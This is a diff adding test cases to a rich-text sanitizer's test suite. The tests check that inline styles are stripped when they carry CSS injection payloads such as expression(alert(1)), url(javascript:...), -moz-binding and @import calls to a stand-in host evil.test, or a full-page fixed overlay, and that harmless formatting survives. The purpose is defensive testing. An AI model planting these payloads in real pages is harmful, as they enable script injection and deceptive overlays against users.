@@ -120,6 +120,34 @@ describe('rich text as stored', () => {
     expect(clean).not.toMatch(/script|iframe|style=|onerror|javascript:|alert/i);
   });
 
+  it.each([
+    ['an expression', 'color: expression(alert(1))', /expression|alert/],
+    ['a script address', 'background-color: url(javascript:alert(1))', /javascript|url/],
+    ['a behaviour', 'behavior: url(#default#time2)', /behavior|url/],
+    ['a binding', '-moz-binding: url(https://evil.test/x.xml#x)', /binding|evil/],
+    ['an import', '@import url(https://evil.test/x.css)', /import|evil/],
+    ['an entity-escaped expression', 'color: &#x65;xpression(alert(1))', /xpression|alert/],
+    ['a fixed box over the page', 'position: fixed; inset: 0; z-index: 9999', /fixed|z-index/],
+  ])('drops a style with %s', (_case, style, forbidden) => {
+    const clean = cleanRichText(`<p style="${style}">正文</p>`);
+    expect(clean).toBe('<p>正文</p>');
+    expect(clean).not.toMatch(forbidden);
+  });
+
+  it('keeps the colours, alignment, emphasis, sizes and spacing of inline style, as the app does', () => {
+    expect(
+      cleanRichText(
+        '<p style="text-align:center;color:#C00;position:fixed" class="mask" id="app">标题</p>' +
+          '<span style="font-weight:bold;font-size:18px;background-color:rgb(255,240,0);behavior:url(x)">重点</span>' +
+          '<p style="margin:0 auto;padding:8px;text-decoration:underline">下划线</p>',
+      ),
+    ).toBe(
+      '<p style="text-align: center; color: #c00">标题</p>' +
+        '<span style="font-weight: bold; font-size: 18px; background-color: rgb(255,240,0)">重点</span>' +
+        '<p style="margin: 0 auto; padding: 8px; text-decoration: underline">下划线</p>',
+    );
+  });
+
   it('is what products and cases store', async () => {
     await insertProduct(s.db, {
       id: 98,
